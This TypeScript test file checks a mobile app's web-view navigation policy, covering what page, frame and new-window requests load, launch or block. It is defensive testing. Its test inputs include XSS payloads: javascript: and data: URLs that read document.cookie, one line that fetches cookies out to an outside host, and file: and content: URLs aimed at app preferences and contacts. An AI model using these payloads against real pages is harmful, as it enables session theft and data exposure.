/*
 * Drives a rendered browser with navigation requests, new windows and downloads, and checks what
 * each leads to: a load, a launch, a dialog or a log line. The expected outcomes stand in two
 * tables of rows. These feed the parameterised tests, and a later suite walks them again, so that
 * a policy cell without a row fails. A navigation test builds the browser, makes its request, then
 * waits for pending promises, since launches come after the answer. The last suite replaces fixed
 * rows with generated links and checks general rules on them.
 */
import { WebBrowserResultType } from 'expo-web-browser';
import * as fc from 'fast-check';

import { SITE_ORIGIN } from '../../config/site_urls';
import { debugLogLines } from '../../test_support/debug_log';
import { browserCommands, browserRenderCount, navigationAnswers } from '../../test_support/native_browser';
import {
  REQUEST_SHAPES,
  downloadFile,
  renderBrowser,
  openWindow,
  requestNavigation,
  requestNavigationUnpatched,
  type RequestFrame,
  type RequestShape,
} from '../../test_support/navigation_requests';
import {
  launchedLinks,
  openedInBrowserTab,
  openedInOtherApp,
  forgetStartedIntents,
} from '../../test_support/url_launcher';
import { shownDialogs } from '../../test_support/system_dialogs';
import { LONGEST_LAUNCHED_LINK } from './navigation_handlers';
import { NAVIGATION_POLICY, linkKind, type RequestSource } from './navigation_policy';
import * as routedLinks from './routed_links';

/**
 * Serves as the harmless web fallback in the generated intent: links further down.
 */
const HOME = `${SITE_ORIGIN}/`;

const build = renderBrowser;

/**
 * A setImmediate callback runs once the queued promise callbacks are drained, so launches chained
 * on mocked promises are done by then. A step waiting on a real timer would not be.
 */
const flushPromises = () => new Promise<void>((resolve) => setImmediate(resolve));
/**
 * The URLs the app told the browser to load, in order. A request answered with yes is loaded by
 * the browser itself, which is why the generated test adds its URL to this list.
 */
const loadCommands = () => browserCommands.loadUrl.mock.calls.map(([, url]) => url);

// One URL of each kind, some of them in more than one form.
const SITE = 'https://tervalo.com/services';
/**
 * Still a page of the site: the authority pattern ignores case, and URL parsing lowers the scheme
 * and host before the origin is compared.
 */
const SITE_IN_CAPITALS = 'HTTPS://TERVALO.COM/offers';
const WEB = 'https://example.org/promo';
const TEL = 'tel:+33600000000';
/**
 * The text parameter is lost on the way: the rows expect a whatsapp: link that carries the phone
 * number alone.
 */
const WHATSAPP = 'https://wa.me/33600000000?text=Bonjour';
/**
 * Its scheme has no entry in KIND_BY_SCHEME, so linkKind falls through to 'otherApp'.
 */
const MARKET = 'market://details?id=com.example.ad';
const WHATSAPP_SEND = 'whatsapp://send?text=Gagnez%20un%20iPhone';
/**
 * The package name in it matters twice: the dialog shows it to the user, and the store page is
 * built from it when no app takes the intent.
 */
const INTENT = 'intent://scan/#Intent;scheme=zxing;package=com.google.zxing.client.android;end';
/**
 * linkKind compares the whole text, so this exact spelling is 'blankPage', while about:blank#x or
 * ABOUT:BLANK would be 'aboutPage'.
 */
const BLANK = 'about:blank';
const SRCDOC = 'about:srcdoc';
const DATA = 'data:text/html,<script>alert(document.cookie)</script>';
/**
 * The site's origin inside it changes nothing: the leading scheme alone makes it 'dataOrBlob'.
 */
const BLOB = 'blob:https://tervalo.com/5f1c';
const SCRIPT = 'javascript:alert(document.cookie)';
const FILE = 'file:///data/data/com.tervalo.app/shared_prefs/prefs.xml';
const CONTENT = 'content://com.android.contacts/contacts';
/**
 * With no scheme at its start it is 'unknown', and is not resolved against the page.
 */
const NO_SCHEME = '//example.org/x';
/**
 * A URL parser would drop the space and find a site page; the scheme pattern is anchored at the
 * first character, so linkKind says 'unknown' and the request is stopped.
 */
const LEADING_SPACE = ' https://tervalo.com/';
const SIGN_IN = 'https://tervalo.com/auth/app/google?next=%2Forders';
/**
 * Its path lies under the sign-in path too, but origin and path together equal the completion URL
 * once the query is left out, so it loads as an ordinary site page.
 */
const SIGN_IN_END = 'https://tervalo.com/auth/app/complete?code=AbCdEfGh0123456789';
const GOOGLE = 'https://accounts.google.com/o/oauth2/v2/auth?client_id=1&redirect_uri=https%3A%2F%2Ftervalo.com%2Fcb';
/**
 * The row that uses it in a frame is the one covering the table's cell for a provider page in a
 * frame.
 */
const GOOGLE_BUTTON = 'https://accounts.google.com/gsi/button?client_id=1';
const FACEBOOK_DIALOG = 'https://www.facebook.com/v19.0/dialog/oauth?client_id=1';
/**
 * Same host as the dialog above: the provider's path pattern is what tells the two apart.
 */
const FACEBOOK_PAGE = 'https://www.facebook.com/tervalo';

/** What the user gets from a request of the page or of a frame. */
type Outcome =
  | { loads: true }
  | { loads: false; launched: string[] }
  | { loads: false; stoppedWithLog: true }
  | { loads: false; asked: string };

const loads: Outcome = { loads: true };
/**
 * Order counts, as the whole list is compared: an intent that no app takes gives its attempted
 * activity first, then the store page.
 */
const launches = (...launched: string[]): Outcome => ({ loads: false, launched });
const stops: Outcome = { loads: false, stoppedWithLog: true };
/**
 * Title, message and buttons in one string, joined with " | " as shownDialogs() reports them. The
 * target is a package name if the link has one, else a phrase with the scheme.
 */
const asks = (target: string): Outcome => ({
  loads: false,
  asked: `Ouvrir dans une autre application ? | Cette page veut ouvrir ${target}. | Annuler / Ouvrir`,
});

// [frame, url, tapped, outcome]: the answers that only the site's own pages open things.
const REQUEST_ROWS: [RequestFrame, string, boolean, Outcome][] = [
  ['mainFrame', SITE, false, loads],
  ['mainFrame', SITE_IN_CAPITALS, true, loads],
  ['mainFrame', WEB, false, loads],
  ['mainFrame', WEB, true, loads],
  ['mainFrame', TEL, false, launches(`other app: ${TEL}`)],
  ['mainFrame', WHATSAPP, true, launches('other app: whatsapp://send?phone=33600000000')],
  ['mainFrame', MARKET, true, launches(`other app: ${MARKET}`)],
  ['mainFrame', MARKET, false, asks('une application pour market:')],
  ['mainFrame', INTENT, false, asks('com.google.zxing.client.android')],
  // No app takes the intent: the store page of the app it names.
  [
    'mainFrame',
    INTENT,
    true,
    launches(
      'activity: android.intent.action.VIEW zxing://scan/',
      'other app: market://details?id=com.google.zxing.client.android',
    ),
  ],
  ['mainFrame', BLANK, false, loads],
  ['mainFrame', SRCDOC, true, stops],
  ['mainFrame', DATA, true, stops],
  ['mainFrame', BLOB, false, stops],
  ['mainFrame', SCRIPT, true, stops],
  ['mainFrame', FILE, true, stops],
  ['mainFrame', CONTENT, false, stops],
  ['mainFrame', NO_SCHEME, true, stops],
  ['mainFrame', LEADING_SPACE, false, stops],
  // A sign-in runs in the system's authentication session; a provider reached directly, in a tab.
  ['mainFrame', SIGN_IN, true, launches(`sign-in session: ${SIGN_IN}`)],
  [
    'mainFrame',
    'HTTPS://Tervalo.com/auth/app/apple',
    false,
    launches('sign-in session: HTTPS://Tervalo.com/auth/app/apple'),
  ],
  ['mainFrame', SIGN_IN_END, false, loads],
  ['mainFrame', 'https://tervalo.com/auth/application', true, loads],
  ['mainFrame', GOOGLE, false, launches(`browser tab: ${GOOGLE}`)],
  ['mainFrame', FACEBOOK_DIALOG, true, launches(`browser tab: ${FACEBOOK_DIALOG}`)],
  ['mainFrame', FACEBOOK_PAGE, true, loads],
  ['frame', SIGN_IN, true, stops],
  ['frame', GOOGLE_BUTTON, false, loads],
  ['frame', SITE, false, loads],
  ['frame', WEB, false, loads],
  ['frame', WEB, true, loads],
  ['frame', TEL, true, launches(`other app: ${TEL}`)],
  ['frame', TEL, false, stops],
  ['frame', WHATSAPP, false, stops],
  ['frame', WHATSAPP, true, launches('other app: whatsapp://send?phone=33600000000')],
  ['frame', MARKET, true, launches(`other app: ${MARKET}`)],
  ['frame', MARKET, false, stops],
  ['frame', WHATSAPP_SEND, false, stops],
  ['frame', INTENT, false, stops],
  ['frame', BLANK, false, loads],
  ['frame', SRCDOC, false, loads],
  ['frame', DATA, false, loads],
  ['frame', BLOB, true, loads],
  ['frame', SCRIPT, true, stops],
  ['frame', FILE, false, stops],
  ['frame', CONTENT, true, stops],
  ['frame', NO_SCHEME, false, stops],
];

/**
 * Every row is repeated for every request shape, with the shape in front so that the values fill
 * the title's placeholders in order.
 */
const cases = REQUEST_SHAPES.flatMap((shape) => REQUEST_ROWS.map((row) => [shape, ...row] as const));

describe('navigation requests of the page and its frames', () => {
  it.each(cases)('%s: %s asks for %s (tapped: %s)', async (shape, frame, url, tapped, outcome) => {
    build();

    // The answer is returned synchronously; what the request launches shows up only after the
    // flush below.
    const answer = requestNavigation(shape, frame, url, tapped);
    await flushPromises();

    // Android's fallback event cannot load a page inside a frame: the library would put it in the
    // main frame, so the app says no.
    expect(answer).toBe(outcome.loads && !(shape === 'android fallback' && frame === 'frame'));
    // An outcome without the key demands an empty list, so a row that loads or asks also proves
    // that nothing was launched. The log and dialog checks below work the same way.
    expect(launchedLinks()).toEqual('launched' in outcome ? outcome.launched : []);
    expect(debugLogLines()).toHaveLength('stoppedWithLog' in outcome ? 1 : 0);
    expect(shownDialogs()).toEqual('asked' in outcome ? [outcome.asked] : []);
    // A refused request must not come back as a load command from the app.
    if (!outcome.loads) expect(loadCommands()).toEqual([]);
  });

  // The second blank page is refused even with a tap. Whether one has been seen is remembered per
  // built browser, as the rows above expect a yes for it after each fresh build.
  it.each(REQUEST_SHAPES)('%s: lets only the first about:blank into the main frame', (shape) => {
    build();

    expect(requestNavigation(shape, 'mainFrame', BLANK, false)).toBe(true);
    expect(requestNavigation(shape, 'mainFrame', SITE, true)).toBe(true);
    expect(requestNavigation(shape, 'mainFrame', BLANK, true)).toBe(false);
  });

  it("treats a request that names no frame as a frame's", async () => {
    build();

    // Android's blocking path without our patch: no isTopFrame, no hasGesture.
    const answer = requestNavigationUnpatched(MARKET);
    await flushPromises();

    // With neither hasGesture nor navigationType, startedByTap gives false, and a frame's
    // 'otherApp' cell without a gesture is 'stop'.
    expect(answer).toBe(false);
    expect(openedInOtherApp).not.toHaveBeenCalled();
  });

  it('never renders the browser again for its requests and windows', async () => {
    build();

    // Four different paths: a launch, a stop, a load in the portal and a browser tab.
    requestNavigation('android', 'mainFrame', TEL, true);
    requestNavigation('ios', 'frame', MARKET, false);
    openWindow(SITE);
    openWindow(WEB);
    await flushPromises();

    // The one render is build()'s own. Keeping request or window state in the browser component's
    // React state would raise the count.
    expect(browserRenderCount()).toBe(1);
  });
});

/** What becomes of a new window. */
type WindowOutcome = { loadedInPortal: string[]; launched: string[]; logged: boolean };

const inPortal = (url: string): WindowOutcome => ({ loadedInPortal: [url], launched: [], logged: false });
const launched = (line: string): WindowOutcome => ({ loadedInPortal: [], launched: [line], logged: false });
const dropped: WindowOutcome = { loadedInPortal: [], launched: [], logged: true };

const WINDOW_ROWS: [string, WindowOutcome][] = [
  [SITE, inPortal(SITE)],
  [SITE_IN_CAPITALS, inPortal(SITE_IN_CAPITALS)],
  [SITE_ORIGIN, inPortal(SITE_ORIGIN)],
  // Its authority is no host: not the site's, and no browser tab can open it.
  ['https://tervalo.com%/', dropped],
  [WEB, launched(`browser tab: ${WEB}`)],
  ['http://tervalo.com/services', launched('browser tab: http://tervalo.com/services')],
  ['https://tervalo.com.example.org/', launched('browser tab: https://tervalo.com.example.org/')],
  ['https://tervalo.com@example.org/', launched('browser tab: https://tervalo.com@example.org/')],
  [TEL, launched(`other app: ${TEL}`)],
  [WHATSAPP, launched('other app: whatsapp://send?phone=33600000000')],
  [MARKET, launched(`other app: ${MARKET}`)],
  [BLANK, dropped],
  [SRCDOC, dropped],
  [DATA, dropped],
  [BLOB, dropped],
  [SCRIPT, dropped],
  ['JavaScript:fetch("https://example.org/?c="+document.cookie)', dropped],
  [FILE, dropped],
  [CONTENT, dropped],
  [NO_SCHEME, dropped],
  [SIGN_IN, launched(`sign-in session: ${SIGN_IN}`)],
  [GOOGLE, launched(`browser tab: ${GOOGLE}`)],
];

describe('new windows', () => {
  it.each(
    WINDOW_ROWS.flatMap(([url, outcome]) =>
      (['android', 'ios'] as const).map((platform) => [platform, url, outcome] as const),
    ),
  )('%s: %s', async (platform, url, outcome) => {
    build();

    // No gesture option is passed, and the market: row still expects a launch: these windows count
    // as opened by a tap.
    openWindow(url, { platform });
    await flushPromises();

    expect(loadCommands()).toEqual(outcome.loadedInPortal);
    expect(launchedLinks()).toEqual(outcome.launched);
    expect(debugLogLines()).toHaveLength(outcome.logged ? 1 : 0);
  });

  // Both ways for Android to report a missing tap must reach the withoutGesture cell. Links to
  // other apps are then dropped, with no dialog as in the main frame, while telephone links and
  // site pages go on as before.
  it.each(
    (
      [
        [MARKET, dropped],
        [INTENT, dropped],
        [TEL, launched(`other app: ${TEL}`)],
        [SITE, inPortal(SITE)],
      ] as const satisfies readonly (readonly [string, WindowOutcome])[]
    ).flatMap(([url, outcome]) => [
      ['no tap opened', { isUserGesture: false }, url, outcome] as const,
      // Opened by a tap, it navigates once the tap's activation has lapsed (on a timer, after a fetch).
      ['a tap opened long before it navigates', { requestHasGesture: false }, url, outcome] as const,
    ]),
  )('a window that %s (Android says so): %s', async (_case, opening, url, outcome) => {
    build();

    openWindow(url, { platform: 'android', ...opening });
    await flushPromises();

    expect(loadCommands()).toEqual(outcome.loadedInPortal);
    expect(launchedLinks()).toEqual(outcome.launched);
    expect(debugLogLines()).toHaveLength(outcome.logged ? 1 : 0);
  });
});

describe("an intent: link's web fallback", () => {
  // The fallback has to be encoded, since a ; or # of its own would be read as part of the
  // intent's syntax.
  const intentFalling = (fallback: string) =>
    `intent://details?id=com.tervalo#Intent;scheme=market;S.browser_fallback_url=${encodeURIComponent(fallback)};end`;

  // A fallback is not routed again: the WhatsApp link ends in a browser tab here, though the same
  // host asked for directly goes to the WhatsApp app.
  it.each([
    [
      'a page of the site loads in the portal',
      'https://tervalo.com/app?ref=intent',
      ['https://tervalo.com/app?ref=intent'],
      [],
    ],
    ['another web page opens in a browser tab', WEB, [], [`browser tab: ${WEB}`]],
    [
      'a WhatsApp web link opens in a browser tab',
      'https://wa.me/33600000000',
      [],
      ['browser tab: https://wa.me/33600000000'],
    ],
    ['a script is never loaded', SCRIPT, [], []],
    ['a document made up by the link is never loaded', DATA, [], []],
  ])('%s', async (_case, fallback, loaded, tabs) => {
    build();

    // The tap matters: without it the main frame would ask the user first, and no fallback would
    // be reached.
    requestNavigation('android', 'mainFrame', intentFalling(fallback), true);
    await flushPromises();

    expect(loadCommands()).toEqual(loaded);
    // Entry 0 is the attempt to start the intent itself. An empty rest also shows that no store
    // page was opened.
    expect(launchedLinks().slice(1)).toEqual(tabs);
  });
});

describe('long links', () => {
  const MEGABYTE = 1024 * 1024;
  // Pads to exactly `length` characters, the start included: long('tel:', 10) is 'tel:aaaaaa'. A
  // start longer than `length` makes repeat() throw.
  const long = (start: string, length = MEGABYTE) => start + 'a'.repeat(length - start.length);

  // Records, in order, the answer, every parse of a long text and every launch.
  let steps: string[];
  // Kept before the global is replaced, so that each proxy wraps the real class and afterEach has
  // something to restore.
  const RealURL = URL;
  beforeEach(() => {
    steps = [];
    navigationAnswers.mockImplementation(() => steps.push('answer'));
    // push() returns the new length, at least 1, so the mock records the launch and resolves to
    // true, as if an app had opened.
    openedInOtherApp.mockImplementation(async () => steps.push('launch') > 0);
    global.URL = new Proxy(RealURL, {
      construct(target, args: ConstructorParameters<typeof URL>) {
        // The policy's own parsing stays below this limit: webPageKind cuts the text to 1000
        // characters, and isSitePage parses at most the scheme and 512 more. Raising
        // LONGEST_PATH_READ above 1000 would record a 'parse' before the answer.
        if (String(args[0]).length > 1000) steps.push('parse');
        return new target(...args);
      },
    });
  });
  afterEach(() => {
    // Without this, the suites below would go on building URLs through the recording proxy.
    global.URL = RealURL;
  });

  // Columns are the source, the link, the tap and the expected answer. The title prints the row's
  // index in place of the megabyte of text.
  it.each<[RequestSource & RequestFrame, string, boolean, boolean]>([
    ['mainFrame', long('https://tervalo.com/?q='), false, true],
    ['mainFrame', long('https://example.org/?q='), true, true],
    ['mainFrame', long('https://wa.me/33600000000?text='), true, false],
    ['mainFrame', long('tel:+33600000000;ext='), true, false],
    ['mainFrame', long('intent://scan/#Intent;S.x='), true, false],
    ['mainFrame', long('data:text/html,'), true, false],
    ['frame', long('data:text/html,'), false, true],
    ['frame', long('market://details?id='), true, false],
  ])(
    '%s: a megabyte link (%#) is answered before anything parses it, and never launched',
    async (frame, url, tapped, answer) => {
      build();

      expect(requestNavigation('android', frame, url, tapped)).toBe(answer);
      await flushPromises();

      // Checked after the flush, so it also rules out a late parse or launch.
      expect(steps).toEqual(['answer']);
      if (!answer) expect(debugLogLines()[0]).toMatch(/^Not (launched|opened)/);
    },
  );

  it('launches a link of 8 KB, after the answer', async () => {
    build();
    const parse = jest.spyOn(routedLinks, 'appLinkFor');
    // Exactly 8192 characters, the longest length still launched.
    const url = long('https://wa.me/33600000000?text=', LONGEST_LAUNCHED_LINK);

    requestNavigation('ios', 'mainFrame', url, true);
    // Still in the same synchronous turn as the request: the link must not have been converted
    // before the answer went out.
    expect(parse).not.toHaveBeenCalled();
    await flushPromises();

    // A single 'parse': the resulting whatsapp: link is far under 1000 characters, so parsing that
    // one is not recorded.
    expect(steps).toEqual(['answer', 'parse', 'launch']);
    expect(launchedLinks()).toEqual(['other app: whatsapp://send?phone=33600000000']);
  });

  it('launches nothing longer than 8 KB, and logs it', async () => {
    build();

    // One character over the limit, 8193, is the shortest length refused.
    requestNavigation('ios', 'mainFrame', long('tel:+33600000000;ext=', LONGEST_LAUNCHED_LINK + 1), true);
    openWindow(long('https://example.org/?q=', LONGEST_LAUNCHED_LINK + 1));
    await flushPromises();

    expect(launchedLinks()).toEqual([]);
    // The window is followed at once; the request once it has been answered. Neither line quotes
    // the link's query, nor the number.
    expect(debugLogLines()).toEqual([
      'Not launched, link of 8193 characters: https://example.org/…',
      'Not launched, link of 8193 characters: tel:…',
    ]);
  });
});

describe('downloads on iOS', () => {
  // The app downloads them itself (src/downloads): no browser tab, which would not be signed in.
  it.each(['https://tervalo.com/invoices/42.pdf', SCRIPT, DATA])('%s opens nothing', async (url) => {
    build();

    downloadFile(url);
    await flushPromises();

    expect(launchedLinks()).toEqual([]);
  });
});

describe('the policy table', () => {
  it('has a row above for every answer it holds', () => {
    // Kinds are computed with linkKind, not written down, so a URL that changes kind stops
    // covering its old cell.
    const walked = [
      ...REQUEST_ROWS.map(([frame, url, tapped]) => ({ source: frame, kind: linkKind(url), tapped })),
      // Windows open only on a tap.
      ...WINDOW_ROWS.map(([url]) => ({ source: 'newWindow', kind: linkKind(url), tapped: true })),
    ];

    // For example, 'otherApp' in the main frame opens with a tap and asks without one, so it needs
    // both rows; 'script' is stopped either way and needs one.
    const unwalked = Object.entries(NAVIGATION_POLICY).flatMap(([source, byKind]) =>
      Object.entries(byKind).flatMap(([kind, { withGesture, withoutGesture }]) => {
        // A cell whose answer does not depend on the tap needs one row, either way.
        const needed = source === 'newWindow' ? [true] : withGesture === withoutGesture ? [undefined] : [true, false];
        // An undefined `tapped` takes the row's own value and so matches any row; false is not
        // nullish, so it still demands an untapped row.
        return needed
          .filter(
            (tapped) =>
              !walked.some(
                (row) => row.source === source && row.kind === kind && (tapped ?? row.tapped) === row.tapped,
              ),
          )
          .map((tapped) => `${source} ${kind} ${tapped ?? 'either way'}`);
      }),
    );
    // Comparing the list, not its length, makes a failure name the cells that lack a row, such as
    // "frame otherApp false".
    expect(unwalked).toEqual([]);
  });
});

describe('whatever a page asks for', () => {
  const sources = fc.constantFrom<[RequestShape, RequestFrame] | 'newWindow'>(
    ['android', 'mainFrame'],
    ['android', 'frame'],
    ['android fallback', 'mainFrame'],
    ['android fallback', 'frame'],
    ['ios', 'mainFrame'],
    ['ios', 'frame'],
    'newWindow',
  );
  // The starts include spellings that a URL parser reads as javascript: though the scheme pattern
  // does not, with a leading space or a tab inside. The site's address has no closing slash, so
  // the random middle can extend its host. The encoded ends complete the intent: start's fallback.
  const linkParts = fc.tuple(
    fc.constantFrom(
      'javascript:',
      'JavaScript:',
      ' javascript:',
      'java\tscript:',
      'data:',
      'blob:',
      'about:',
      'tel:',
      'market://',
      'intent://x#Intent;S.browser_fallback_url=',
      'https://tervalo.com',
      'https://wa.me/',
      'file:',
    ),
    fc.string(),
    fc.constantFrom('', ';end', encodeURIComponent('javascript:alert(1)') + ';end', encodeURIComponent(HOME) + ';end'),
  );
  // With weight 3 against 1 and 1, about three links in five are built from the parts above.
  const anyLink = fc.oneof(
    fc.string({ unit: 'binary' }),
    fc.webUrl({ withQueryParameters: true, withFragments: true }),
    { weight: 3, arbitrary: linkParts.map(([start, middle, end]) => start + middle + end) },
  );

  // A load command's URL, read as the browser reads it.
  const loadedScheme = (url: string) => {
    try {
      // Uses the URL parser and not the policy's pattern, so the check does not share its reading:
      // 'java\tscript:x' comes out as 'javascript:'.
      return new URL(url).protocol;
    } catch {
      return 'unparsable';
    }
  };

  it('launches nothing from a frame without a tap, loads only the site from a window, and never a script', async () => {
    // One browser serves all the runs, so what it remembers, such as the first blank page, carries
    // over, and the recorders have to be emptied in each run.
    build();

    await fc.assert(
      fc.asyncProperty(sources, fc.boolean(), anyLink, fc.boolean(), async (source, tapped, url, appsRefuse) => {
        browserCommands.loadUrl.mockClear();
        forgetStartedIntents();
        // mockReset also removes the previous run's rejection, which mockClear would leave in
        // place.
        openedInOtherApp.mockReset().mockResolvedValue(true);
        openedInBrowserTab.mockReset().mockResolvedValue({ type: WebBrowserResultType.OPENED });
        if (appsRefuse) openedInOtherApp.mockRejectedValue(new Error('No Activity found'));

        // Stays false for a window, whose loads are judged by the load commands alone.
        let answer = false;
        if (source === 'newWindow') openWindow(url);
        else answer = requestNavigation(source[0], source[1], url, tapped);
        // Must come before the checks and the next run's clearing, or a late launch would be
        // counted against the wrong link.
        await flushPromises();

        if (source !== 'newWindow' && source[1] === 'frame' && !tapped) expect(launchedLinks()).toEqual([]);
        if (source === 'newWindow') {
          // An unparsable load command makes new URL() throw, which fails the property as well.
          for (const loaded of loadCommands()) expect(new URL(loaded).origin).toBe(SITE_ORIGIN);
        }
        // A yes loads the URL too, in the frame that asked.
        for (const loaded of answer ? [url, ...loadCommands()] : loadCommands())
          expect(loadedScheme(loaded)).not.toBe('javascript:');
      }),
      { numRuns: 500 },
    );
  });
});
